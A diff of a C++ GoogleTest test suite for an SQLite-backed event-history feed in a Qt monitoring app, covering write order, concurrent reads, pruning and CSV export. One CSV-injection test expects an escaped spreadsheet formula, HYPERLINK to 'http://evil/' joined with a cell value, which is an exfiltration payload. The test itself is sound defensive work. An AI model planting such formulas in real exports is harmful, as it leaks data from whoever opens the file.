@@ -28,7 +28,10 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <filesystem>
+#include <limits>
+#include <map>
 #include <set>
 
 namespace zarvo::test {
@@ -131,7 +134,9 @@ int Occurrences(const std::string& text, const std::string& part) {
     return count;
 }
 
-void Settle() {
+// Waits until the feed has written what it was handed and the windows have caught up.
+void Written(HistoryFeed& feed) {
+    ASSERT_TRUE(Settle(feed));
     ProcessEvents(3);
 }
 
@@ -156,6 +161,7 @@ TEST_F(HistoryTest, TheFileLivesInTheUsersDataFolder) {
 
 TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
     HistoryFeed feed(file(), 365);
+    Written(feed);
     ASSERT_NE(feed.store(), nullptr);
     int notices = 0;
     QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
@@ -166,8 +172,135 @@ TEST_F(HistoryTest, FeedSignalsOnlyRefreshesThatWroteRows) {
     feed.recordServiceFailure(kDemo, ServiceFault::TimedOut, At(4));  // the same outage
     feed.recordServiceRecovered(kDemo, At(5));
     feed.recordStopped(kDemo, At(6));
+    Written(feed);
     EXPECT_EQ(notices, 5);
     EXPECT_TRUE(feed.statusText().isEmpty());
+}
+
+// Every row, oldest first, read through a connection of the test's own.
+std::vector<history::Event> AllRows(const std::filesystem::path& file) {
+    history::Store::Opened opened = history::Store::Open(file, {.taskKey = HistoryTaskKeys()}, 0);
+    std::vector<history::Event> rows;
+    EXPECT_NE(opened.store, nullptr) << opened.status.message;
+    if (opened.store) {
+        EXPECT_TRUE(opened.store->page({}, std::nullopt, 1'000'000, rows).ok());
+    }
+    std::reverse(rows.begin(), rows.end());
+    return rows;
+}
+
+// Refreshes handed over faster than they are written are written in the order handed, one
+// transaction each: each flip of every task is one time's rows, and each 恢复 carries the time of
+// the 异常 before it, which only holds when the recorder saw the refreshes in order.
+TEST_F(HistoryTest, WritesKeepTheOrderTheyWereHandedOverIn) {
+    constexpr int kTasks = 20;
+    constexpr int kRefreshes = 120;
+    HistoryFeed feed(file(), 365);
+    int notices = 0;
+    QObject::connect(&feed, &HistoryFeed::rowsAdded, [&] { ++notices; });
+    feed.recordStarted(kDemo, At(0));
+    for (int refresh = 1; refresh <= kRefreshes; ++refresh) {
+        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 0), At(refresh));
+        if (refresh % 30 == 0) {
+            feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(refresh));
+        }
+    }
+    feed.recordStopped(kDemo, At(kRefreshes + 1));
+    Written(feed);
+    // The service's recoveries go with the next refresh's rows.
+    EXPECT_EQ(notices, 1 + kRefreshes + kRefreshes / 30 + 1);
+    EXPECT_TRUE(feed.statusText().isEmpty());
+
+    const std::vector<history::Event> rows = AllRows(file());
+    ASSERT_FALSE(rows.empty());
+    const history::Seconds kStart =
+        std::chrono::duration_cast<std::chrono::seconds>(kNow.time_since_epoch()).count();
+    EXPECT_EQ(rows.front().kind, EventKind::Started);
+    EXPECT_EQ(rows.back().kind, EventKind::Stopped);
+    std::map<history::Seconds, std::vector<EventKind>> kindsAt;
+    for (std::size_t i = 0; i < rows.size(); ++i) {
+        if (i > 0) {
+            EXPECT_LE(rows[i - 1].time, rows[i].time) << "row " << rows[i].id;
+        }
+        kindsAt[rows[i].time - kStart].push_back(rows[i].kind);
+        if (rows[i].kind == EventKind::Recovered) {
+            ASSERT_TRUE(rows[i].since.has_value());
+            EXPECT_EQ(rows[i].time - *rows[i].since, 1) << "row " << rows[i].id;
+        }
+    }
+    for (int refresh = 1; refresh <= kRefreshes; ++refresh) {
+        SCOPED_TRACE(refresh);
+        const EventKind flip = refresh == 1       ? EventKind::Added
+                               : refresh % 2 == 0 ? EventKind::Failing
+                                                  : EventKind::Recovered;
+        std::vector<EventKind> expected;
+        if (refresh % 30 == 1 && refresh > 1) {
+            expected.push_back(EventKind::ServiceRecovered);
+        }
+        expected.insert(expected.end(), kTasks, flip);
+        if (refresh % 30 == 0) {
+            expected.push_back(EventKind::Unreachable);
+        }
+        EXPECT_EQ(kindsAt[refresh], expected);
+    }
+}
+
+// The windows read through a connection of their own while the writer thread writes: every
+// read succeeds and sees whole refreshes only, never the rows of a transaction still open.
+TEST_F(HistoryTest, ReadsWhileTheWriterWritesSeeWholeRefreshes) {
+    constexpr int kTasks = 500;
+    HistoryFeed feed(file(), 365);
+    Written(feed);
+    std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
+    WriteFile("1.zv", "<report>" + FullRow("2026-12-01", "90", "120", "30", "900") + "</report>");
+    ChartWindow chart("任务1", std::string("1.zv"));
+    ShowOutagesOnChart(chart, feed, DemoTask("1").task);
+    for (int refresh = 0; refresh < 40; ++refresh) {
+        feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh * 60));
+    }
+    int reads = 0;
+    do {
+        ASSERT_NE(feed.store(), nullptr);
+        std::int64_t rows = 0;
+        ASSERT_TRUE(feed.store()->count({}, rows).ok());
+        EXPECT_EQ(rows % kTasks, 0) << rows;
+        std::vector<history::Event> page;
+        ASSERT_TRUE(feed.store()->page({}, std::nullopt, kTasks + 1, page).ok());
+        if (page.size() == kTasks + 1) {
+            EXPECT_NE(page.front().time, page.back().time);
+        }
+        ++reads;
+        QCoreApplication::processEvents();
+    } while (!feed.isSettled());
+    Written(feed);
+    EXPECT_GT(reads, 0);
+    // The window and the chart followed every refresh as it was written.
+    EXPECT_EQ(Rows(*window).rowCount(), 40 * kTasks);
+    EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn).front(), "异常");
+    EXPECT_EQ(ShadedSpans(chart).size(), 20u);
+    std::vector<history::Outage> outages;
+    ASSERT_TRUE(
+        feed.store()
+            ->outages(DemoTask("1").task, 0, std::numeric_limits<history::Seconds>::max(), outages)
+            .ok());
+    EXPECT_EQ(outages.size(), 20u);
+}
+
+// The feed's end waits for what it was handed: the last refreshes and the stop are in the file.
+TEST_F(HistoryTest, NothingHandedOverIsLostAtTheEnd) {
+    constexpr int kTasks = 1000;
+    constexpr int kRefreshes = 30;
+    {
+        HistoryFeed feed(file(), 365);
+        for (int refresh = 0; refresh < kRefreshes; ++refresh) {
+            feed.recordTaskList(kDemo, Tasks(kTasks, refresh % 2 == 1), At(refresh));
+        }
+        feed.recordStopped(kDemo, At(kRefreshes));
+    }
+    const std::vector<history::Event> rows = AllRows(file());
+    EXPECT_EQ(rows.size(), static_cast<std::size_t>(kTasks * kRefreshes + 1));
+    ASSERT_FALSE(rows.empty());
+    EXPECT_EQ(rows.back().kind, EventKind::Stopped);
 }
 
 TEST_F(HistoryTest, TheDailyPruningKeepsTheRetention) {
@@ -176,14 +309,17 @@ TEST_F(HistoryTest, TheDailyPruningKeepsTheRetention) {
     feed.recordTaskList(kDemo, Tasks(2, true), At(3 * 86400));
     std::int64_t rows = 0;
     feed.prune(At(3 * 86400));
+    Written(feed);
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
     EXPECT_EQ(rows, 2);  // the two 新增 of day 0 are past the two days kept
     // Rows are old by the clock and by the newest row both: nothing newer, nothing goes.
     feed.prune(At(30 * 86400));
+    Written(feed);
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
     EXPECT_EQ(rows, 2);
     feed.recordTaskList(kDemo, Tasks(2, false), At(31 * 86400));
     feed.prune(At(31 * 86400));
+    Written(feed);
     ASSERT_TRUE(feed.store()->count({}, rows).ok());
     EXPECT_EQ(rows, 2);  // the two 恢复 of day 31
     EXPECT_TRUE(feed.statusText().isEmpty());
@@ -195,10 +331,11 @@ TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
     feed.recordTaskList(kDemo, Tasks(500, false), At(0));
     feed.recordTaskList(kDemo, Tasks(500, true), At(60));
     feed.recordTaskList(kDemo, Tasks(500, false), At(180));
+    Written(feed);
 
     HistoryWindow* window = ShowHistoryWindow(feed, nullptr);
     std::unique_ptr<HistoryWindow> owner(window);
-    Settle();
+    Written(feed);
     HistoryModel& model = Rows(*window);
     EXPECT_EQ(model.rowCount(), HistoryModel::kPageSize);
     EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "恢复");
@@ -209,7 +346,7 @@ TEST_F(HistoryTest, WindowFillsPageByPageNewestFirst) {
     QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
     for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
         scroll->setValue(scroll->maximum());
-        Settle();
+        Written(feed);
     }
     ASSERT_EQ(model.rowCount(), 1500);
     std::set<std::int64_t> ids;
@@ -232,9 +369,10 @@ TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
         At(60));
     feed.recordServiceFailure(kDemo, ServiceFault::Unreachable, At(120));
     feed.recordTaskList(kDemo, Tasks(2, false), At(180));
+    Written(feed);
 
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("2")));
-    Settle();
+    Written(feed);
     auto* tasks = window->findChild<QComboBox*>("comboTask");
     ASSERT_NE(tasks, nullptr);
     EXPECT_EQ(tasks->currentText(), "任务2（2）");
@@ -267,8 +405,9 @@ TEST_F(HistoryTest, FiltersByTaskAndToFailuresAndRecoveries) {
 TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
     HistoryFeed feed(file(), 365);
     feed.recordTaskList(kDemo, Tasks(2, false), At(0));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
-    Settle();
+    Written(feed);
     ASSERT_EQ(Rows(*window).rowCount(), 2);
 
     feed.recordTaskList(kDemo,
@@ -276,7 +415,7 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
                          {.id = "2", .name = "任务2"},
                          {.id = "3", .name = "新任务"}},
                         At(60));
-    Settle();
+    Written(feed);
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"新增", "异常", "新增", "新增"}));
     // The new task can be chosen in the filter at once.
@@ -284,7 +423,7 @@ TEST_F(HistoryTest, NewRowsArriveWhileTheWindowIsOpen) {
 
     window->setTaskFilter(DemoTask("2"));
     feed.recordTaskList(kDemo, Tasks(2, true), At(120));
-    Settle();
+    Written(feed);
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"异常", "新增"}));
 }
@@ -296,9 +435,10 @@ TEST_F(HistoryTest, ExportsTheRowsShownAsCsv) {
     std::vector<TaskSeen> many = Tasks(300, false);
     many[0].name = "登录,\"接口\"\n二";
     feed.recordTaskList(kDemo, many, At(3600 + 60));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     NamedChild<QCheckBox>(*window, "checkFailuresOnly")->setChecked(true);
-    Settle();
+    Written(feed);
 
     ASSERT_TRUE(window->exportCsv("events.csv"));
     const std::string text = ReadFile("events.csv");
@@ -327,8 +467,9 @@ TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
                          {.id = "2", .name = "@SUM(A1)"},
                          {.id = "3", .name = "-2+3"}},
                         At(0));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
-    Settle();
+    Written(feed);
     ASSERT_TRUE(window->exportCsv("events.csv"));
     const std::string text = ReadFile("events.csv");
     EXPECT_THAT(text, HasSubstr(",\"'=HYPERLINK(\"\"http://evil/\"\"&A1)\","));
@@ -348,15 +489,16 @@ TEST_F(HistoryTest, FormulaLikeNamesAreExportedAsText) {
 TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
     HistoryFeed feed(file(), 365);
     feed.recordTaskList(kDemo, Tasks(300, false), At(0));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
-    Settle();
+    Written(feed);
     HistoryModel& model = Rows(*window);
     ASSERT_EQ(model.rowCount(), HistoryModel::kPageSize);
     std::vector<TaskSeen> twoFail = Tasks(300, false);
     twoFail[0].failing = true;
     twoFail[1].failing = true;
     feed.recordTaskList(kDemo, twoFail, At(-3600));
-    Settle();
+    Written(feed);
     EXPECT_EQ(Column(model, HistoryModel::EventColumn).front(), "异常");
 
     ASSERT_TRUE(window->exportCsv("all.csv"));
@@ -367,7 +509,7 @@ TEST_F(HistoryTest, AfterTheClockWentBackEveryRowShowsOnce) {
     QScrollBar* scroll = EventsTable(*window)->verticalScrollBar();
     for (int turn = 0; turn < 20 && model.canFetchMore({}); ++turn) {
         scroll->setValue(scroll->maximum());
-        Settle();
+        Written(feed);
     }
     std::set<std::int64_t> ids;
     for (const history::Event& row : model.rows()) {
@@ -388,6 +530,7 @@ TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
     feed.recordTaskList(other, Tasks(1, false), At(0));
     feed.recordTaskList(other, Tasks(1, true), At(10 * 3600));
     feed.recordTaskList(other, Tasks(1, false), At(22 * 3600));
+    Written(feed);
 
     ChartWindow chart("任务1", std::string("1.zv"));
     ShowOutagesOnChart(chart, feed, DemoTask("1").task);
@@ -398,7 +541,7 @@ TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
               (std::vector<history::AxisSpan>{{.left = 0.25, .right = 0.75}}));
 
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr, DemoTask("1")));
-    Settle();
+    Written(feed);
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn), std::vector<std::string>{"新增"});
     auto* tasks = window->findChild<QComboBox*>("comboTask");
     EXPECT_EQ(tasks->currentText(), "任务1（1） — demo @ http://127.0.0.1:9");
@@ -418,6 +561,7 @@ TEST_F(HistoryTest, TheChartAndTheFilterKeepAccountsApart) {
 TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
     HistoryFeed feed(file(), 365);
     feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
     const QString path = QString::fromStdString((dir.path() / "no such folder" / "x.csv").string());
     EXPECT_FALSE(window->exportCsv(path));
@@ -433,6 +577,7 @@ TEST_F(HistoryTest, AFailedExportSaysWhereAndWhy) {
 TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     HistoryFeed feed(file(), 365);
     feed.recordTaskList(kDemo, Tasks(2, false), At(0));
+    Written(feed);
     std::unique_ptr<HistoryWindow> window(ShowHistoryWindow(feed, nullptr));
 
     sqlite3* raw = nullptr;
@@ -442,6 +587,7 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
     testing::internal::CaptureStderr();
     feed.recordTaskList(kDemo, Tasks(2, true), At(60));
     feed.recordTaskList(kDemo, Tasks(2, true), At(120));
+    Written(feed);
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
     EXPECT_THAT(said, HasSubstr("事件记录不可用：数据库被另一个程序锁定"));
@@ -450,9 +596,10 @@ TEST_F(HistoryTest, ALockedDatabaseIsReportedOnceAndMonitoringGoesOn) {
 
     ASSERT_TRUE(history::Execute(other.get(), "COMMIT").ok());
     feed.recordTaskList(kDemo, Tasks(2, true), At(180));
+    Written(feed);
     EXPECT_TRUE(feed.statusText().isEmpty());
     EXPECT_TRUE(StatusText(*window).isEmpty());
-    Settle();
+    Written(feed);
     EXPECT_EQ(Column(Rows(*window), HistoryModel::EventColumn),
               (std::vector<std::string>{"异常", "异常", "新增", "新增"}));
 }
@@ -463,6 +610,7 @@ TEST_F(HistoryTest, AHistoryThatCannotBeWrittenLeavesMonitoringAlone) {
     HistoryFeed feed(file(), 365);
     feed.recordStarted(kDemo, At(0));
     feed.recordTaskList(kDemo, Tasks(2, true), At(1));
+    Written(feed);
     const std::string said = testing::internal::GetCapturedStderr();
     EXPECT_EQ(feed.store(), nullptr);
     EXPECT_EQ(Occurrences(said, "事件记录不可用"), 1) << said;
@@ -478,11 +626,13 @@ TEST_F(HistoryTest, ADamagedFileIsMovedAsideAndANewHistoryBegins) {
     WriteFile(file(), std::string(4096, '\x01'));
     testing::internal::CaptureStderr();
     HistoryFeed feed(file(), 365);
+    Written(feed);
     const std::string said = testing::internal::GetCapturedStderr();
     ASSERT_NE(feed.store(), nullptr);
     EXPECT_THAT(said, HasSubstr("history.sqlite.broken-"));
     EXPECT_THAT(feed.statusText().toStdString(), StartsWith("事件记录文件已损坏"));
     feed.recordTaskList(kDemo, Tasks(1, false), At(0));
+    Written(feed);
     EXPECT_TRUE(feed.statusText().isEmpty());
     std::vector<std::string> names = FolderEntries(file().parent_path());
     EXPECT_THAT(names, testing::Contains(testing::StartsWith("history.sqlite.broken-")));
@@ -496,6 +646,7 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
     feed.recordTaskList(kDemo, Tasks(1, false), At(0));
     feed.recordTaskList(kDemo, Tasks(1, true), At(10 * 3600));
     feed.recordTaskList(kDemo, Tasks(1, false), At(22 * 3600));
+    Written(feed);
 
     ChartWindow chart("任务1", std::string("1.zv"));
     ShowOutagesOnChart(chart, feed, DemoTask("1").task);
@@ -508,6 +659,7 @@ TEST_F(HistoryTest, TheChartShadesTheTasksOutagesAndFollowsNewOnes) {
 
     // A new outage at 2026-12-02 12:00 shows without reopening, open until now.
     feed.recordTaskList(kDemo, Tasks(1, true), At(28 * 3600));
+    Written(feed);
     ASSERT_EQ(ShadedSpans(chart).size(), 2u);
     EXPECT_DOUBLE_EQ(ShadedSpans(chart)[1].left, 1.0);
 }
